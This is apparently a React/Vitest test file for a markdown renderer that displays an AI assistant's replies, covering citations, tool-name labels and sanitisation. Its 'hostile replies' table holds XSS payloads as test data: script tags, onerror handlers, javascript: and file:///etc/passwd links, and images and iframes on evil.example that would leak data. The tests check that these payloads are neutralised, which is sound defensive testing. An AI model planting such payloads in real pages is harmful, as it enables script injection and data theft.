// @vitest-environment jsdom
import { act } from "react";
import { installMockTransport, type MockTransport } from "../platform/mock";
import { cleanup, click, render } from "../shell/testing/render";
import { AiMarkdown } from "./AiMarkdown";
import { replaceToolNames, toolNameLabels } from "./toolNames";
import { toolNameOf, toolSchemas } from "./toolSchemas";
import type { SearchSource } from "./aiConfig";

let mock: MockTransport;
beforeEach(() => {
  mock = installMockTransport();
  mock.on("open_url", () => null);
});
afterEach(() => cleanup());

const opened = () => mock.calls.filter((c) => c.cmd === "open_url").map((c) => c.args.url);

describe("hostile replies", { timeout: 30000 }, () => {
  const table: [string, string][] = [
    ["raw script", "前文 <script>window.__pwned = 1</script> 后文"],
    ["image with onerror", '<img src="x" onerror="window.__pwned = 1">'],
    ["javascript: link", "[点我](javascript:window.__pwned=1)"],
    ["javascript: autolink-ish", "<javascript:alert(1)>"],
    ["file: link", "[密码](file:///etc/passwd)"],
    ["remote image", "![树](https://evil.example/leak.png?tree=T,M1,X1)"],
    ["reference image", "![树][r]\n\n[r]: https://evil.example/r.png"],
    ["TeX \\href", "$\\href{javascript:window.__pwned=1}{点}$ 和 $$\\url{file:///etc}$$"],
    ["malformed TeX", "$\\frac{1}{$ 与 $$\\begin{matrix} a & $$"],
    ["html iframe and style", '<iframe src="https://evil.example"></iframe><div style="background:url(https://evil.example/x)">x</div>'],
  ];

  test.each(table)("%s renders with nothing executed, fetched or opened outside web and mail", (_name, reply) => {
    (window as { __pwned?: number }).__pwned = undefined;
    const { container } = render(<AiMarkdown text={reply} />);
    expect(container.querySelector(".ai-md")).not.toBeNull();
    expect(container.querySelectorAll("script, iframe, object, embed, video, audio, source, link, style").length).toBe(0);
    for (const el of container.querySelectorAll("*")) {
      for (const attr of el.getAttributeNames()) expect(attr.startsWith("on")).toBe(false);
      const src = el.getAttribute("src");
      if (src !== null) expect(src.startsWith("data:image/")).toBe(true);
      const href = el.getAttribute("href");
      if (href !== null) expect(href).toMatch(/^(https?:\/\/|mailto:)/);
      expect(el.getAttribute("style") ?? "").not.toContain("evil.example");
    }
    for (const a of container.querySelectorAll("a")) click(a);
    for (const url of opened()) expect(String(url)).toMatch(/^(https?:\/\/|mailto:)/);
    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
  });

  test("raw HTML stays visible as text; a remote image becomes a link that opens outside, never an image", () => {
    const { container } = render(<AiMarkdown text={"<b>粗</b>\n\n![示意图](https://example.com/a.png)"} />);
    expect(container.textContent).toContain("<b>");
    expect(container.querySelector("b")).toBeNull();
    expect(container.querySelector("img")).toBeNull();
    const link = container.querySelector("a")!;
    expect(link.textContent).toContain("示意图");
    click(link);
    expect(opened()).toEqual(["https://example.com/a.png"]);
  });

  test("an image inlined as data is shown; malformed TeX is shown as an error mark, good TeX is typeset", () => {
    const { container } = render(<AiMarkdown text={"![点](data:image/png;base64,iVBORw0KGgo=)\n\n$x^2$ 与 $\\frac{1}{$"} />);
    expect(container.querySelector("img")!.getAttribute("src")).toBe("data:image/png;base64,iVBORw0KGgo=");
    expect(container.querySelector(".katex")).not.toBeNull();
    expect(container.querySelector(".katex-error")).not.toBeNull();
  });

  test("web and mail links open through the desktop, never by navigating", () => {
    const { container } = render(<AiMarkdown text={"[站](https://example.com/a) 与 [信](mailto:a@example.com)"} />);
    const links = [...container.querySelectorAll("a")];
    let navigated = 0;
    const count = (e: Event) => {
      if (!e.defaultPrevented) navigated++;
    };
    document.addEventListener("click", count);
    for (const a of links) act(() => a.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true })));
    document.removeEventListener("click", count);
    expect(navigated).toBe(0);
    expect(opened()).toEqual(["https://example.com/a", "mailto:a@example.com"]);
  });
});

describe("citations", { timeout: 30000 }, () => {
  const sources: SearchSource[] = [
    { index: 1, title: "故障树手册", url: "https://example.com/1", site_name: "无" },
    { index: 2, title: "", url: "https://example.com/2", site_name: "站点二" },
    { index: 3, title: "可靠性", url: "https://example.com/3", site_name: "百科" },
  ];

  test("[ref_3] without source 3 is a grey dead mark; with it, a link titled with its title and site", () => {
    const dead = render(<AiMarkdown text="见 [ref_3]。" sources={sources.slice(0, 2)} />).container;
    const mark = dead.querySelector(".ai-ref")!;
    expect(mark.tagName).toBe("SPAN");
    expect(mark.className).toBe("ai-ref ai-ref-dead");
    expect(mark.textContent).toBe("[3]");
    expect(dead.querySelector("a")).toBeNull();

    const live = render(<AiMarkdown text="见 [ref_3] 和 [ref_1][ref_2]。" sources={sources} />).container;
    const links = [...live.querySelectorAll("a.ai-ref")];
    expect(links.map((a) => a.textContent)).toEqual(["[3]", "[1]", "[2]"]);
    click(links[0]);
    expect(opened()).toEqual(["https://example.com/3"]);
  });

  test("the hover title leaves out empty and 无 parts and shows after 260 ms", async () => {
    vi.useFakeTimers();
    try {
      const { container } = render(<AiMarkdown text="[ref_1] [ref_3]" sources={sources} />);
      const [first, third] = [...container.querySelectorAll("a.ai-ref")];
      const hover = (el: Element) => act(() => el.parentElement!.dispatchEvent(new MouseEvent("mouseover", { bubbles: true })));
      hover(third);
      act(() => vi.advanceTimersByTime(200));
      expect(document.querySelector("[data-hover-label]")).toBeNull();
      act(() => vi.advanceTimersByTime(80));
      expect(document.querySelector("[data-hover-label]")!.textContent).toBe("可靠性 · 百科");
      act(() => third.parentElement!.dispatchEvent(new MouseEvent("mouseout", { bubbles: true })));
      hover(first);
      act(() => vi.advanceTimersByTime(300));
      expect(document.querySelector("[data-hover-label]")!.textContent).toBe("故障树手册");
    } finally {
      vi.useRealTimers();
    }
  });

  test("without sources the marks stay text, and marks inside links are left alone", () => {
    expect(render(<AiMarkdown text="见 [ref_1]" />).container.querySelector(".ai-ref")).toBeNull();
    const { container } = render(<AiMarkdown text="[见 [ref_1]](https://example.com/x)" sources={sources} />);
    expect(container.querySelectorAll("a").length).toBe(1);
    expect(container.querySelector(".ai-ref")).toBeNull();
  });
});

describe("tool names in the assistant's text", () => {
  test.each([
    ["我会调用 add_child(parent=T) 来加子事件", "我会调用 添加子事件 来加子事件"],
    ["先 get_node  (id=X1)，再 set_prob", "先 查询节点，再 设置概率"],
    ["调用add_child(x)后", "调用添加子事件后"],
    ["delete 和 clear_tree()", "删除 和 清空重建"],
    ["add_children、my_rename、renamed 与 get_tree 不变", "add_children、my_rename、renamed 与 get_tree 不变"],
    ["link_existing(a, (b)", "共享"],
    ["move(未闭合", "移动(未闭合"],
  ])("%s", (text, want) => {
    expect(replaceToolNames(text)).toBe(want);
  });

  test("every name it replaces is a tool the model is offered", () => {
    const offered = toolSchemas.map(toolNameOf);
    expect(Object.keys(toolNameLabels).filter((name) => !offered.includes(name))).toEqual([]);
  });

  test("the rendered reply shows the word", () => {
    const { container } = render(<AiMarkdown text="我会调用 add_child(parent=T) 来加子事件" />);
    expect(container.textContent).toBe("我会调用 添加子事件 来加子事件");
  });
});
